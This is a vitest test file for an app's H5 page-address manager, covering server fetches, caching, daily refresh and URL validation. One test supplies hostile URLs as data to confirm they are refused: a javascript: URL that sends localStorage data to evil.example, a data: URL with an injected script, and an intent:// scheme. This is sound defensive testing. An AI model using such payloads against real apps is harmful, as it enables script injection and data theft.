import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { CONTROL_URL, createTestContext, freshApp, resetStandIns } from '@/test_support/harness'
import { ApiClient } from '@/api/api_client'
import { Flavor } from './flavor_config'
import { H5Url } from './h5_url'
import { H5UrlManager, H5_URL_UPDATE_INTERVAL_MS } from './h5_url_manager'
import { SpKeys, SpUtil } from './sp_util'

async function control(path: string, body?: unknown): Promise<{ requests?: unknown[] }> {
  const res = await fetch(`${CONTROL_URL}/${path}`, {
    method: body === undefined ? 'GET' : 'POST',
    headers: { 'content-type': 'application/json' },
    body: body === undefined ? undefined : JSON.stringify(body),
  })
  return (await res.json()) as { requests?: unknown[] }
}

const h5Requests = async () => (await control('requests?path=app/config/get-lyn-config')).requests!.length
/**
 * The expected defaults sit on the test host, which H5Url uses for every flavour except
 * production.
 */
const host = import.meta.env.VITE_H5_TEST_URL

describe('H5 page addresses', () => {
  beforeEach(async () => {
    await freshApp()
    await resetStandIns()
    ApiClient.resetForTest()
  })

  it('a fresh installation uses the built-in set until the server answers', async () => {
    const manager = H5UrlManager.getInstance()
    await manager.initH5Url(createTestContext(), false)
    expect(manager.h5Url.toJson()).toEqual(H5Url.defaultValue.toJson())
    expect(manager.h5Url.privacyPolicy).toBe(`${host}/TKVB/privacy-policy-lyn.html`)
    expect(manager.h5Url.task).toBe(`${host}/TKVB/task-new?isShowAppBar=0`)
    expect(Object.keys(manager.h5Url.toJson()).slice(-2)).toEqual(['lyn_sign_task', 'lyn_invite'])
    // With `false`, initH5Url returns after the cache step, before it looks at the update time, so
    // no request goes out.
    expect(await h5Requests()).toBe(0)
  })

  it('asks the server at most once a day and caches its answer as it came', async () => {
    await control('h5-config', { app_host_link: { faq: 'https://h5.example/faq-v2', extra: 1 } })
    const manager = H5UrlManager.getInstance()
    await manager.initH5Url(createTestContext())
    expect(manager.h5Url.faq).toBe('https://h5.example/faq-v2')
    // A key the answer left out takes its default.
    expect(manager.h5Url.withdraw).toBe(`${host}/TKVB/withdraw`)
    // The answer is stored as received, with the unknown key `extra` and without the defaults
    // filled in; those are worked out again at each read.
    expect(JSON.parse(SpUtil.getString(SpKeys.h5UrlCache))).toEqual({
      app_host_link: { faq: 'https://h5.example/faq-v2', extra: 1 },
    })

    H5UrlManager.resetForTest()
    await H5UrlManager.getInstance().initH5Url(createTestContext())
    expect(H5UrlManager.getInstance().h5Url.faq).toBe('https://h5.example/faq-v2') // from the cache
    expect(await h5Requests()).toBe(1)

    // One millisecond past the interval: an age of exactly 86,400,000 ms still counts as recent,
    // because the manager compares with `<=`.
    await SpUtil.setInt(SpKeys.lastUpdateH5UrlTime, Date.now() - H5_URL_UPDATE_INTERVAL_MS - 1)
    await H5UrlManager.getInstance().initH5Url(createTestContext())
    expect(await h5Requests()).toBe(2)
  })

  describe('on the way to the home frame', () => {
    afterEach(() => vi.unstubAllGlobals())

    it('the update asks the server only once the page is idle, the cached set in place at once', async () => {
      await control('h5-config', { app_host_link: { faq: 'https://h5.example/faq-v2' } })
      const idle: (() => void)[] = []
      vi.stubGlobal('requestIdleCallback', (run: () => void) => idle.push(run))
      const manager = H5UrlManager.getInstance()
      const update = manager.initH5Url(createTestContext())
      await new Promise((r) => setTimeout(r, 50))
      expect(manager.h5Url.faq).toBe(H5Url.defaultValue.faq)
      expect(await h5Requests()).toBe(0)
      expect(idle).toHaveLength(1)
      idle[0]!()
      await update
      expect(await h5Requests()).toBe(1)
      expect(manager.h5Url.faq).toBe('https://h5.example/faq-v2')
    })
  })

  it('an answer without a usable set is not stored and the set in use stays', async () => {
    await control('h5-config', { app_host_link: 'not an object' })
    const manager = H5UrlManager.getInstance()
    await manager.initH5Url(createTestContext())
    expect(await h5Requests()).toBe(1)
    expect(manager.h5Url.toJson()).toEqual(H5Url.defaultValue.toJson())
    expect(SpUtil.getString(SpKeys.h5UrlCache)).toBe('')
    // A time left at 0 lets the next launch ask again instead of waiting a day with no set stored.
    expect(SpUtil.getInt(SpKeys.lastUpdateH5UrlTime)).toBe(0)
  })

  it('an address that is not http(s) is not taken: the field keeps the value in use, from the cache its default', async () => {
    const manager = H5UrlManager.getInstance()
    await control('h5-config', { app_host_link: { faq: 'https://h5.example/faq-v1' } })
    await manager.initH5Url(createTestContext())
    expect(manager.h5Url.faq).toBe('https://h5.example/faq-v1')

    const hostile = {
      faq: 'javascript:fetch("//evil.example/"+localStorage.length)',
      withdraw: 'data:text/html,<script>top.__pwned=1</script>',
      privacy_policy: 'intent://x#Intent;package=com.evil;end',
      task: 'com.evil.app',
      my_friend: 'https://h5.example/friends-v2',
    }
    await control('h5-config', { app_host_link: hostile })
    // Time 0 makes the day long over; otherwise the second call would return before asking.
    await SpUtil.setInt(SpKeys.lastUpdateH5UrlTime, 0)
    await manager.initH5Url(createTestContext())
    // `faq` keeps v1, which this call first reloaded from the cache; the other three refused
    // fields held defaults and stay on them. A refused field does not stop `my_friend` from being
    // taken.
    expect(manager.h5Url).toMatchObject({
      faq: 'https://h5.example/faq-v1',
      withdraw: `${host}/TKVB/withdraw`,
      privacyPolicy: `${host}/TKVB/privacy-policy-lyn.html`,
      task: `${host}/TKVB/task-new?isShowAppBar=0`,
      myFriend: 'https://h5.example/friends-v2',
    })

    // The next launch reads the cached answer: no hostile field comes back from it either.
    H5UrlManager.resetForTest()
    await H5UrlManager.getInstance().initH5Url(createTestContext(), false)
    const fromCache = H5UrlManager.getInstance().h5Url
    expect(Object.values(fromCache.toJson()).every((url) => /^https?:\/\//.test(String(url)))).toBe(true)
    // The raw answer has replaced the v1 cache, and a cache read has no previous set to lean on,
    // so `faq` is now the default rather than v1.
    expect(fromCache).toMatchObject({ faq: `${host}/TKVB/faq`, myFriend: 'https://h5.example/friends-v2' })
  })

  it.each([
    { flavor: Flavor.PRODUCTION, plainHttpTaken: false },
    { flavor: Flavor.QA, plainHttpTaken: true },
  ])('$flavor: a plain http address is taken only by a test flavour', async ({ flavor, plainHttpTaken }) => {
    await freshApp(flavor)
    const defaults = H5Url.defaultValue
    const manager = H5UrlManager.getInstance()
    await control('h5-config', { app_host_link: { faq: 'https://h5.example/faq-v1' } })
    await manager.initH5Url(createTestContext())
    expect(manager.h5Url.faq).toBe('https://h5.example/faq-v1')

    await control('h5-config', {
      app_host_link: { faq: 'http://h5.example/faq-v2', withdraw: 'http://evil.example/w', my_friend: 'HTTPS://h5.example/f' },
    })
    await SpUtil.setInt(SpKeys.lastUpdateH5UrlTime, 0)
    await manager.initH5Url(createTestContext())
    expect(manager.h5Url).toMatchObject(
      plainHttpTaken
        ? { faq: 'http://h5.example/faq-v2', withdraw: 'http://evil.example/w', myFriend: 'HTTPS://h5.example/f' }
        : { faq: 'https://h5.example/faq-v1', withdraw: defaults.withdraw, myFriend: 'HTTPS://h5.example/f' },
    )

    // Read again from the cache at the next start: still not taken.
    H5UrlManager.resetForTest()
    await H5UrlManager.getInstance().initH5Url(createTestContext(), false)
    expect(H5UrlManager.getInstance().h5Url.faq).toBe(plainHttpTaken ? 'http://h5.example/faq-v2' : defaults.faq)
  })

  it('a key the next answer leaves out or sends as null takes its default, not the value in use', async () => {
    const manager = H5UrlManager.getInstance()
    await control('h5-config', {
      app_host_link: { faq: 'https://h5.example/faq-v1', withdraw: 'https://h5.example/w-v1' },
    })
    await manager.initH5Url(createTestContext())
    expect(manager.h5Url).toMatchObject({ faq: 'https://h5.example/faq-v1', withdraw: 'https://h5.example/w-v1' })

    // Covers both forms of absence: `faq` is left out and `withdraw` is null, though both have v1
    // values in use.
    await control('h5-config', { app_host_link: { withdraw: null } })
    await SpUtil.setInt(SpKeys.lastUpdateH5UrlTime, 0)
    await manager.initH5Url(createTestContext())
    expect(manager.h5Url).toMatchObject({ faq: `${host}/TKVB/faq`, withdraw: `${host}/TKVB/withdraw` })
  })

  it('a cache that cannot be read falls back to the built-in set', async () => {
    // Valid JSON of the wrong shape: parsing succeeds, but fromAnswer gives null because
    // `app_host_link` is a number.
    await SpUtil.setString(SpKeys.h5UrlCache, '{"app_host_link": 5}')
    await H5UrlManager.getInstance().initH5Url(createTestContext(), false)
    expect(H5UrlManager.getInstance().h5Url.toJson()).toEqual(H5Url.defaultValue.toJson())
  })
})
